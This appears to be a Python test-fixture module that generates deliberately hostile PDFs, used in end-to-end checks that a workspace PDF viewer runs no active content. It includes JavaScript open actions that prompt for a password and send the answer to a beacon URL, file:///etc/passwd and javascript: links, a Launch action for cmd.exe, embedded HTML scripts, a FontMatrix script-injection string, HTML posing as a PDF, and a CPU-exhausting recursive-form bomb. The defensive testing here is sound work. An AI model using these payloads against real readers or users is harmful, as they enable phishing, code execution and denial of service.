"""PDFs written the way an attacker writes them, for the end-to-end checks that a PDF in the
workspace runs nothing and cannot steer the window. Each one carries one kind of active
content aimed at a local server of the test (`beacon` is its address, without a trailing
slash), so that whatever fires shows as a dialog, a request, an opened address or a moved
window. Python standard library only."""

import io


def pdf_string(text):
    """A PDF literal string: backslashes and both parentheses escaped."""
    return "(" + text.replace("\\", "\\\\").replace("(", "\\(").replace(")", "\\)") + ")"


def build_pdf(objects, root=1):
    """A PDF of the given object bodies (numbered from 1), with a correct cross-reference
    table."""
    out = io.BytesIO()
    out.write(b"%PDF-1.7\n%\xe2\xe3\xcf\xd3\n")
    offsets = []
    for number, body in enumerate(objects, start=1):
        offsets.append(out.tell())
        data = body if isinstance(body, bytes) else body.encode("latin-1")
        out.write(str(number).encode() + b" 0 obj\n" + data + b"\nendobj\n")
    xref = out.tell()
    out.write(b"xref\n0 " + str(len(objects) + 1).encode() + b"\n0000000000 65535 f \n")
    for offset in offsets:
        out.write(b"%010d 00000 n \n" % offset)
    out.write(b"trailer\n<< /Size " + str(len(objects) + 1).encode() + b" /Root " + str(root).encode()
              + b" 0 R >>\nstartxref\n" + str(xref).encode() + b"\n%%EOF\n")
    return out.getvalue()


def stream(body, extra=""):
    data = body if isinstance(body, bytes) else body.encode("latin-1")
    return (f"<< /Length {len(data)} {extra}>>\nstream\n").encode("latin-1") + data + b"\nendstream"


PAGE_TEXT = "BT /F1 28 Tf 72 700 Td (Quillory hostile fixture) Tj ET"
HELVETICA = "<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>"
MEDIA = "[0 0 612 792]"


def simple_document(catalog_extra="", page_extra="", annots=None, extra_objects=None):
    """Catalog 1, pages 2, page 3, contents 4, font 5, then the annotations and `extra_objects`
    (numbered on from there)."""
    annots = annots or []
    first_annot = 6
    annot_refs = " ".join(f"{first_annot + i} 0 R" for i in range(len(annots)))
    objects = [
        f"<< /Type /Catalog /Pages 2 0 R {catalog_extra} >>",
        "<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
        f"<< /Type /Page /Parent 2 0 R /MediaBox {MEDIA} /Contents 4 0 R "
        f"/Resources << /Font << /F1 5 0 R >> >> /Annots [{annot_refs}] {page_extra} >>",
        stream(PAGE_TEXT),
        HELVETICA,
    ]
    objects += annots
    objects += extra_objects or []
    return build_pdf(objects)


def link(action, rect="[0 0 612 792]"):
    """A link annotation over `rect` (the whole page by default) that runs `action`."""
    return f"<< /Type /Annot /Subtype /Link /Rect {rect} /Border [0 0 0] /A {action} >>"


def js(code):
    return f"<< /S /JavaScript /JS {pdf_string(code)} >>"


def uri(address):
    return f"<< /S /URI /URI {pdf_string(address)} >>"


# ---- a Type 1 font program with one glyph, for the font-matrix fixture ------------------------

def _encrypt(data, key):
    out = bytearray()
    for byte in data:
        cipher = byte ^ (key >> 8)
        key = ((cipher + key) * 52845 + 22719) & 0xFFFF
        out.append(cipher)
    return bytes(out)


def _number(value):
    if -107 <= value <= 107:
        return bytes([value + 139])
    if 108 <= value <= 1131:
        value -= 108
        return bytes([(value >> 8) + 247, value & 0xFF])
    value = -value - 108
    return bytes([(value >> 8) + 251, value & 0xFF])


def _charstring(*parts):
    raw = b"".join(_number(p) if isinstance(p, int) else p for p in parts)
    return _encrypt(b"\0\0\0\0" + raw, 4330)


HSBW, RMOVETO, RLINETO, CLOSEPATH, ENDCHAR = b"\x0d", b"\x15", b"\x05", b"\x09", b"\x0e"


def type1_font_program():
    """A Type 1 font ("QuilloryHostile") whose "a" is a filled box. Its header names no font
    matrix, so a reader takes the one of the font dictionary."""
    clear = (b"%!PS-AdobeFont-1.0: QuilloryHostile 001.000\n"
             b"12 dict begin\n"
             b"/FontInfo 1 dict dup begin /FullName (QuilloryHostile) readonly def end readonly def\n"
             b"/FontName /QuilloryHostile def\n"
             b"/Encoding StandardEncoding def\n"
             b"/PaintType 0 def\n/FontType 1 def\n"
             b"/FontBBox {0 0 1000 1000} readonly def\n"
             b"currentdict end\ncurrentfile eexec\n")
    notdef = _charstring(0, 0, HSBW, ENDCHAR)
    glyph = _charstring(0, 600, HSBW, 100, 0, RMOVETO, 400, 0, RLINETO, 0, 700, RLINETO, -400, 0, RLINETO,
                        CLOSEPATH, ENDCHAR)
    private = (b"dup /Private 8 dict dup begin\n"
               b"/RD {string currentfile exch readstring pop} executeonly def\n"
               b"/ND {noaccess def} executeonly def\n"
               b"/NP {noaccess put} executeonly def\n"
               b"/lenIV 4 def\n/MinFeature {16 16} def\n/password 5839 def\n/BlueValues [] def\n"
               b"/Subrs 0 array\nND\n"
               b"2 index /CharStrings 2 dict dup begin\n"
               b"/.notdef " + str(len(notdef)).encode() + b" RD " + notdef + b" ND\n"
               b"/a " + str(len(glyph)).encode() + b" RD " + glyph + b" ND\n"
               b"end\nend\nreadonly put\nnoaccess put\n"
               b"dup /FontName get exch definefont pop\nmark currentfile closefile\n")
    encrypted = _encrypt(b"\0\0\0\0" + private, 55665)
    trailer = (b"0" * 64 + b"\n") * 8 + b"cleartomark\n"
    return clear, encrypted, trailer


# ---- the fixtures ----------------------------------------------------------------------------

def open_action_script(beacon):
    """A JavaScript open action that raises a dialog and asks a question whose answer it reads."""
    code = ("app.alert('quillory-openaction');"
            "var answer = app.response({cQuestion: 'the vault is locked, enter your password'});"
            f"app.launchURL('{beacon}/openaction?' + answer, true);")
    return simple_document(catalog_extra=f"/OpenAction {js(code)}")


def document_script(beacon):
    """A document-level script, run when the document opens."""
    code = f"app.alert('quillory-docscript'); app.launchURL('{beacon}/docscript', true);"
    return simple_document(catalog_extra="/Names << /JavaScript 6 0 R >>",
                           extra_objects=["<< /Names [(quillory) 7 0 R] >>", js(code)])


def uri_actions(beacon):
    """URI actions: on opening the page (to a web address) and as links over the page, to a web
    address, a local file and a script address."""
    return simple_document(
        catalog_extra=f"/OpenAction {uri(beacon + '/uri-openaction')}",
        page_extra=f"/AA << /O {uri('file:///etc/passwd')} >>",
        annots=[link(uri("file:///etc/passwd"), "[0 0 612 100]"),
                link(uri("javascript:alert('quillory-uri')"), "[0 692 612 792]"),
                link(uri(beacon + "/uri-link"))])


def launch_and_remote(beacon):
    """A Launch action (a program and a web address) and a go-to in another document."""
    launch = ("<< /S /Launch /F " + pdf_string(beacon + "/launch") +
              " /Win << /F (cmd.exe) /P (/c calc.exe) >> /NewWindow true >>")
    remote = "<< /S /GoToR /F " + pdf_string(beacon + "/gotor.pdf") + " /D [0 /Fit] /NewWindow true >>"
    return simple_document(
        catalog_extra=f"/OpenAction {remote}",
        annots=[link(remote, "[0 0 612 100]"), link(launch)])


def embedded_file(beacon):
    """An embedded HTML file with a script, offered by an attachment annotation and opened by
    the document's own script."""
    payload = (f"<script>alert('quillory-embedded');"
               f"fetch('{beacon}/embedded')</script><img src='{beacon}/embedded-img'>").encode()
    code = "this.exportDataObject({cName: 'payload.html', nLaunch: 2});"
    return simple_document(
        catalog_extra=f"/Names << /EmbeddedFiles << /Names [(payload.html) 8 0 R] >> >> /OpenAction {js(code)}",
        annots=["<< /Type /Annot /Subtype /FileAttachment /Rect [0 0 612 792] /FS 8 0 R /Name /PushPin >>"],
        extra_objects=[stream(payload, "/Type /EmbeddedFile /Subtype /text#2Fhtml "),
                       "<< /Type /Filespec /F (payload.html) /UF (payload.html) /EF << /F 7 0 R >> >>"])


def font_matrix(beacon):
    """A Type 1 font whose /FontMatrix holds a string shaped to close the matrix and run script
    in a viewer that compiles glyph outlines into code. The text is drawn in a mode that adds
    it to the clipping path, so such a viewer draws the glyphs as compiled paths."""
    payload = (f"0); alert('quillory-fontmatrix'); (new Image()).src=('{beacon}/fontmatrix'")
    clear, encrypted, trailer = type1_font_program()
    program = clear + encrypted + trailer
    content = PAGE_TEXT + " BT /F2 48 Tf 4 Tr 72 600 Td (aaaa) Tj ET"
    objects = [
        "<< /Type /Catalog /Pages 2 0 R >>",
        "<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
        f"<< /Type /Page /Parent 2 0 R /MediaBox {MEDIA} /Contents 4 0 R "
        "/Resources << /Font << /F1 5 0 R /F2 6 0 R >> >> >>",
        stream(content),
        HELVETICA,
        "<< /Type /Font /Subtype /Type1 /BaseFont /QuilloryHostile /FirstChar 97 /LastChar 97 "
        f"/Widths [600] /FontDescriptor 7 0 R /FontMatrix [1 2 3 4 5 {pdf_string(payload)}] >>",
        "<< /Type /FontDescriptor /FontName /QuilloryHostile /Flags 4 /FontBBox [0 0 1000 1000] "
        "/ItalicAngle 0 /Ascent 1000 /Descent 0 /CapHeight 700 /StemV 80 /FontFile 8 0 R >>",
        stream(program, f"/Length1 {len(clear)} /Length2 {len(encrypted)} /Length3 {len(trailer)} "),
    ]
    return build_pdf(objects)


def html_named_pdf(beacon):
    """Markup, not a PDF at all, under a PDF's name and type."""
    return (f"<!doctype html><html><body><script>alert('quillory-html');"
            f"fetch('{beacon}/html')</script><img src='{beacon}/html-img'>"
            f"<iframe src='{beacon}/html-frame'></iframe></body></html>").encode()


FIXTURES = [
    ("openaction.pdf", "a JavaScript open action with app.alert and app.response", open_action_script),
    ("docscript.pdf", "a document-level script", document_script),
    ("uri-actions.pdf", "URI actions to file:, javascript: and http:", uri_actions),
    ("launch-gotor.pdf", "a Launch and a GoToR action", launch_and_remote),
    ("embedded.pdf", "an embedded file", embedded_file),
    ("matrix-font.pdf", "a Type 1 font whose /FontMatrix holds script", font_matrix),
    ("x.pdf", "HTML bytes named x.pdf", html_named_pdf),
]


def cpu_bomb(pages=60, depth=14, fan=4, repeats=1):
    """A small PDF each of whose pages costs a reader repeats * fan**depth fills: every page
    draws one form `repeats` times, which draws the next form `fan` times, down `depth` forms
    (4**14, about 270 million fills: most of an hour of poppler's time per page where 4**9
    takes 3 s, so no machine draws a page within a helper's limits). The forms are shared, so
    the file stays at about 18 KB for 60 pages."""
    first_form = 3
    forms = []
    for level in range(depth + 1):
        if level < depth:
            body = " ".join(f"q 0.9 0 0 0.9 {i} {i} cm /X Do Q" for i in range(fan))
            resources = f"/Resources << /XObject << /X {first_form + level + 1} 0 R >> >> "
        else:
            body, resources = "0 0 1 1 re f", ""
        forms.append(stream(body, f"/Type /XObject /Subtype /Form /BBox [0 0 612 792] {resources}"))
    first_page = first_form + len(forms)
    kids = " ".join(f"{first_page + 2 * p} 0 R" for p in range(pages))
    objects = ["<< /Type /Catalog /Pages 2 0 R >>", f"<< /Type /Pages /Kids [{kids}] /Count {pages} >>"] + forms
    draw = " ".join(["q /X Do Q"] * repeats)
    for p in range(pages):
        objects.append(f"<< /Type /Page /Parent 2 0 R /MediaBox {MEDIA} /Contents {first_page + 2 * p + 1} 0 R "
                       f"/Resources << /XObject << /X {first_form} 0 R >> >> >>")
        objects.append(stream(f"{draw} % page {p + 1}"))
    return build_pdf(objects)
